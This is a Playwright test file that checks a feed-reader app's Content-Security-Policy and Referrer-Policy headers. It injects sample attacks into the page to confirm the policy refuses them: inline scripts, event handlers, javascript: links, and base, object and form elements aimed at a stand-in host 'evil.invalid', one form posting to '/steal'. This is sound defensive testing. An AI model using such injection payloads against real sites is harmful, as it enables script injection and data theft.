// The Content-Security-Policy of the served app: the header is there on the
// shell and on app routes, the browser refuses what it is meant to refuse
// even when markup gets into the page past the sanitiser, and the app itself
// never trips it. No request from an article tells its server where it was read.

import type { Page } from '@playwright/test';
import { distDir, serveDist } from '../scripts/serve.mjs';
import { seedUser } from '../testbed/api.mjs';
import { feedUrl } from '../testbed/feed_server.mjs';
import { startScriptedServer } from '../testbed/scripted_server.mjs';
import { expect, storeAccounts, test } from './fixtures';
import { openAs, openDrawer, seedReader } from './support_accounts';
import { expectCatalogueShown } from './support_catalogue';
import { waitForList } from './support_home';
import { article, currentPage } from './support_reader';

/**
 * The probes run in the page and the checks in the test process, so they meet through these window
 * properties. A fresh document has neither: __cspPwned stays undefined unless injected script
 * really ran, and __violations exists only once a listener is set up.
 */
declare global {
  interface Window {
    __cspPwned?: number;
    __violations?: string[];
  }
}

/** Directive → the exact sources it must list. */
const REQUIRED: Record<string, string> = {
  'default-src': "'self'",
  'script-src': "'self'",
  'object-src': "'none'",
  'base-uri': "'none'",
  'form-action': "'none'",
  'style-src': "'self'",
};

function directives(header: string): Map<string, string> {
  const map = new Map<string, string>();
  for (const part of header.split(';')) {
    // A header of "default-src 'self'; object-src 'none';" splits into three parts. The first two
    // give default-src with 'self' and object-src with 'none'; the empty part after the last
    // semicolon has an empty name and is skipped. Runs of spaces between sources come out as one,
    // so values can be compared as plain strings.
    const [name, ...sources] = part.trim().split(/\s+/);
    if (name) map.set(name.toLowerCase(), sources.join(' '));
  }
  return map;
}

for (const path of ['/', '/entry']) {
  test(`${path} is served with the app's policy`, async ({ request }) => {
    const response = await request.get(path);
    expect(response.status()).toBe(200);
    const header = response.headers()['content-security-policy'];
    expect(header, 'Content-Security-Policy header').toBeTruthy();
    const policy = directives(header ?? '');
    // The whole source list is compared, not searched: "'self' 'unsafe-inline'" under script-src
    // would fail although it contains 'self'. A directive that is absent reads as undefined and
    // fails too.
    for (const [name, sources] of Object.entries(REQUIRED))
      expect(policy.get(name), name).toBe(sources);
    // These finer directives take precedence over script-src and style-src for elements and
    // attributes. If one were sent, the exact check above could still pass while the browser
    // applied a different list.
    for (const name of ['script-src-elem', 'script-src-attr', 'style-src-elem', 'style-src-attr'])
      expect(policy.has(name), name).toBe(false);
    expect(response.headers()['referrer-policy']).toBe('no-referrer');
  });
}

/**
 * Markup or code put into the live page, the directive that must refuse it,
 * and (for styles) whether it took effect anyway.
 */
const PROBES: { name: string; directive: string; run: () => void; applied?: () => boolean }[] = [
  {
    name: 'inline style element',
    directive: 'style-src-elem',
    // page.evaluate sends run and applied to the browser as source text, so each must stand alone:
    // it may use page globals such as document, but no import, constant or helper of this module.
    run: () => {
      const style = document.createElement('style');
      style.textContent = 'body { visibility: hidden; }';
      document.head.append(style);
    },
    applied: () => getComputedStyle(document.body).visibility === 'hidden',
  },
  {
    name: 'style attribute in markup',
    directive: 'style-src-attr',
    // The style has to arrive through parsed markup, because a style attribute written in HTML is
    // subject to style-src-attr, while setting properties through element.style is not.
    run: () => {
      document.body.insertAdjacentHTML(
        'beforeend',
        '<p id="qf-probe" style="position: fixed; inset: 0; background: red">x</p>',
      );
    },
    applied: () => getComputedStyle(document.querySelector('#qf-probe')!).position === 'fixed',
  },
  {
    name: 'inline script element',
    directive: 'script-src-elem',
    run: () => {
      const script = document.createElement('script');
      script.textContent = 'window.__cspPwned = 1';
      document.body.append(script);
    },
  },
  {
    name: 'inline event handler',
    directive: 'script-src-attr',
    run: () => {
      const div = document.createElement('div');
      div.setAttribute('onclick', 'window.__cspPwned = 1');
      document.body.append(div);
      div.click();
    },
  },
  {
    name: 'javascript: link',
    directive: 'script-src-elem',
    // A javascript: URL counts as inline script, and its refusal is reported under script-src-elem
    // although no script element is involved. That is why this probe expects the same directive as
    // the one for the script element.
    run: () => {
      const a = document.createElement('a');
      a.href = 'javascript:window.__cspPwned = 1';
      document.body.append(a);
      a.click();
    },
  },
  {
    name: 'base element',
    directive: 'base-uri',
    run: () => {
      const base = document.createElement('base');
      base.href = 'https://evil.invalid/';
      document.head.append(base);
    },
  },
  {
    name: 'form submission',
    directive: 'form-action',
    run: () => {
      const form = document.createElement('form');
      form.action = 'https://evil.invalid/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    },
  },
  {
    name: 'object element',
    directive: 'object-src',
    run: () => {
      const object = document.createElement('object');
      object.data = 'https://evil.invalid/x.swf';
      document.body.append(object);
    },
  },
];

for (const probe of PROBES) {
  test(`the policy refuses an injected ${probe.name}`, async ({ page }) => {
    const response = await page.goto('/');
    expect(response?.headers()['content-security-policy']).toBeTruthy();
    const requests: string[] = [];
    page.on('request', (r) => requests.push(r.url()));
    // The listener goes in after the page has loaded and before the probe runs: violation events
    // are not replayed for late listeners. Starting here also leaves out whatever the load itself
    // reported.
    await page.evaluate(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        window.__violations?.push(e.effectiveDirective),
      );
    });
    await page.evaluate(probe.run);
    // The event is delivered asynchronously, hence the poll. The policy has no script-src-elem or
    // the like, yet effectiveDirective carries the finer name, so that is what the probes list.
    // Once the report is in, the checks below can look for effects.
    await expect.poll(() => page.evaluate(() => window.__violations)).toContain(probe.directive);
    expect(await page.evaluate(() => window.__cspPwned)).toBeUndefined();
    if (probe.applied) expect(await page.evaluate(probe.applied)).toBe(false);
    expect(requests.filter((url) => url.includes('evil.invalid'))).toEqual([]);
    expect(new URL(page.url()).pathname).toBe('/');
  });
}

/** Collects the page's CSP violation reports and console errors from its first script on. */
function watchReports(page: Page) {
  const errors: string[] = [];
  page.on('console', (m) => {
    if (m.type() === 'error') errors.push(m.text());
  });
  page.on('pageerror', (e) => errors.push(e.message));
  return {
    errors,
    // Has to be awaited before the first navigation, since an init script applies to documents
    // created after it is added. It starts an empty list in each new document, so reports not read
    // before a full page load are lost; errors lives in the test process and survives it.
    install: () =>
      page.addInitScript(() => {
        window.__violations = [];
        document.addEventListener('securitypolicyviolation', (e) =>
          window.__violations?.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sourceFile}`),
        );
      }),
    /** The reports since the last call. */
    violations: () => page.evaluate(() => window.__violations?.splice(0) ?? []),
  };
}

test('home, drawer, reader, settings and catalogue draw without a CSP violation or console error', async ({
  page,
  bench,
}) => {
  const reports = watchReports(page);
  await reports.install();
  const user = await seedReader(
    bench,
    [
      { title: 'Alpha', items: 3, category: 'News' },
      { title: 'Beta', items: 2, category: 'Tech' },
    ],
    [{ title: 'News' }, { title: 'Tech' }],
  );
  const seen: Record<string, string[]> = {};
  // violations() empties the page's list as it reads it, so each screen is charged only with
  // reports made since the step before.
  const step = async (screen: string) => {
    seen[screen] = await reports.violations();
  };
  await openAs(page, bench, [user]);
  await step('home');
  await openDrawer(page);
  await step('drawer');
  await page.keyboard.press('Escape');
  await page.locator('.qf-row').first().click();
  await expect(article(page)).toBeVisible();
  await step('reader');
  await page.goto('/settings');
  await expect(page.getByText('Categories and feeds', { exact: true })).toBeVisible();
  await page.locator('ion-select').first().click();
  await expect(page.locator('ion-action-sheet')).toBeVisible();
  await step('settings');
  await page.keyboard.press('Escape');
  await expect(page.locator('ion-action-sheet')).toHaveCount(0);
  await page.getByText('Categories and feeds', { exact: true }).click();
  await expectCatalogueShown(page);
  await step('catalogue');

  expect(seen).toEqual({ home: [], drawer: [], reader: [], settings: [], catalogue: [] });
  expect(reports.errors).toEqual([]);
});

test('a rich article draws without a CSP violation', async ({ page, bench }) => {
  const reports = watchReports(page);
  await reports.install();
  const user = await seedReader(bench, [{ title: 'Alpha', items: 1, rich: true }]);
  await openAs(page, bench, [user]);
  await page.locator('.qf-row').first().click();
  await expect(article(page).locator('table')).toBeVisible();
  await article(page).locator('h3').last().scrollIntoViewIfNeeded();
  await expect(article(page).locator('iframe')).toBeAttached();
  expect(await reports.violations()).toEqual([]);
  // The article's broken image is meant to fail; nothing else may.
  expect(reports.errors.filter((e) => !e.includes('404 (Not Found)'))).toEqual([]);
});

for (const host of ['the app server', 'a host that sends no headers'] as const) {
  test(`article images, audio and video load without a Referer, from ${host}`, async ({
    page,
    bench,
  }) => {
    // The article's files come through a recording server in front of the
    // feed server, which Miniflux reads the feed from as well.
    const files = await startScriptedServer();
    // The second host is started with an empty header set, so no Referrer-Policy response header
    // can account for a missing Referer there. In the first case bare stays undefined and the
    // test's own base URL is used.
    const bare =
      host === 'a host that sends no headers'
        ? await serveDist({ root: distDir, port: 0, headers: {} })
        : undefined;
    try {
      files.stage(async (request) => {
        const upstream = await fetch(bench.feedServerUrl + request.url);
        const type = upstream.headers.get('content-type') ?? 'application/octet-stream';
        let body = Buffer.from(await upstream.arrayBuffer());
        // XML and HTML bodies have the feed server's address replaced by this one's, so the
        // article's links lead back through the recorder. Other bodies pass as raw bytes, because
        // decoding an image or video to text and back would damage it.
        if (/xml|html/.test(type))
          body = Buffer.from(body.toString().replaceAll(bench.feedServerUrl, files.url));
        return { status: upstream.status, headers: { 'Content-Type': type }, body };
      });
      const user = await seedUser(bench, {
        feeds: [{ url: feedUrl(files.url, { name: 'referrer', items: 1 }) }],
      });
      await page.goto(bare ? `${bare.url}/` : '/');
      await storeAccounts(page, [{ url: bench.minifluxUrl, api_key: user.apiKey }]);
      await waitForList(page);
      await page.locator('.qf-row').first().click();
      await article(page).locator('h3').last().scrollIntoViewIfNeeded();
      // Audio and video wait for play; loading them asks for the same files.
      await currentPage(page)
        .locator('audio, video')
        .evaluateAll((players) =>
          players.forEach((p) => {
            (p as HTMLMediaElement).preload = 'metadata';
            (p as HTMLMediaElement).load();
          }),
        );
      // The first number standing between a hyphen and a dot or hyphen is dropped from each path:
      // /files/referrer-7-120x80.png becomes /files/referrer-120x80.png and /files/referrer-7.mp4
      // becomes /files/referrer.mp4. In 120x80 the digits are followed by x, so the size stays.
      const asked = () =>
        files.requests
          .filter((r) => /^\/(files|embed)\//.test(r.url))
          .map((r) => r.url.replace(/-\d+(\.|-)/, '$1'));
      await expect
        .poll(() => [...new Set(asked())].sort())
        .toEqual(
          expect.arrayContaining([
            '/files/referrer-120x80.png',
            '/files/referrer-320x180.png',
            '/files/referrer-640x360.png',
            '/files/referrer.mp4',
            '/files/referrer.wav',
          ]),
        );
      // Read only after the poll has seen the five files, otherwise an empty list would pass the
      // check below. The full URL is kept so that a failure names the request that carried a
      // Referer.
      const referers = files.requests
        .filter((r) => /^\/(files|embed)\//.test(r.url))
        .map((r) => `${r.url}: ${r.headers.referer ?? 'none'}`);
      expect(referers.filter((r) => !r.endsWith(': none'))).toEqual([]);
    } finally {
      await bare?.close();
      await files.stop();
    }
  });
}
